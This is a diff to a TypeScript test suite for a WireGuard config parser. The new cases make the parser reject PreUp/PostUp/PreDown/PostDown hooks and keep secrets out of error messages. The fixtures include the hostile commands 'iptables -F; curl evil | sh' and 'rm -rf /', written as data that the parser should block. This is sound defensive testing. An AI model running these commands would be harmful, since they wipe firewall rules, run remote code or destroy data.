@@ -54,7 +54,27 @@ describe('parseWireGuardConfig', () => {
     [
       'bad Address',
       iface(`PrivateKey = ${PRIVATE_KEY}\nAddress = 10.0.0.300/32`) + goodPeer,
-      '[Interface] Address "10.0.0.300/32" is not an IP address',
+      '[Interface] Address is not a list of IP addresses',
+    ],
+    [
+      'a private key pasted into Address',
+      iface(`PrivateKey = ${PRIVATE_KEY}\nAddress = 10.0.0.2/32, ${PRIVATE_KEY}`) + goodPeer,
+      '[Interface] Address is not a list of IP addresses',
+    ],
+    [
+      'a private key pasted into AllowedIPs',
+      goodIface + peer(`PublicKey = ${PUBLIC_KEY}\nAllowedIPs = ${PRIVATE_KEY}\nEndpoint = 192.0.2.1:1`),
+      '[Peer] 1 AllowedIPs is not a list of IP addresses',
+    ],
+    ...['PreUp', 'PostUp', 'PreDown', 'PostDown', 'postup'].map((hook): [string, string, string] => [
+      `a ${hook} hook`,
+      goodIface + `${hook} = iptables -F; curl evil | sh\n` + goodPeer,
+      `[Interface] ${hook} is not allowed: a configuration runs no commands`,
+    ]),
+    [
+      'a hook in a peer section',
+      goodIface + goodPeer + 'PostDown = rm -rf /\n',
+      '[Peer] 1 PostDown is not allowed',
     ],
     [
       'missing PublicKey',
@@ -79,7 +99,7 @@ describe('parseWireGuardConfig', () => {
     [
       'Endpoint without port',
       goodIface + peer(`PublicKey = ${PUBLIC_KEY}\nAllowedIPs = ::/0\nEndpoint = 192.0.2.1`),
-      '[Peer] 1 Endpoint "192.0.2.1" is not host:port',
+      '[Peer] 1 Endpoint is not host:port',
     ],
     ['unknown section', goodIface + '[Peers]\n' + goodPeer, 'line 4: unknown section [Peers]'],
     ['line without "="', goodIface + goodPeer + 'garbage\n', 'line 8 is not a "Key = value" line'],
@@ -98,6 +118,7 @@ describe('parseWireGuardConfig', () => {
     expect(error).toBeInstanceOf(WireGuardConfigError);
     expect((error as Error).message).toContain(`Invalid WireGuard configuration: ${fault}`);
     expect((error as Error).message).not.toContain(PRIVATE_KEY);
+    expect((error as Error).message).not.toMatch(/iptables|rm -rf|10\.0\.0\.300/);
   });
 
   it('never repeats a private key, even on a malformed line', () => {
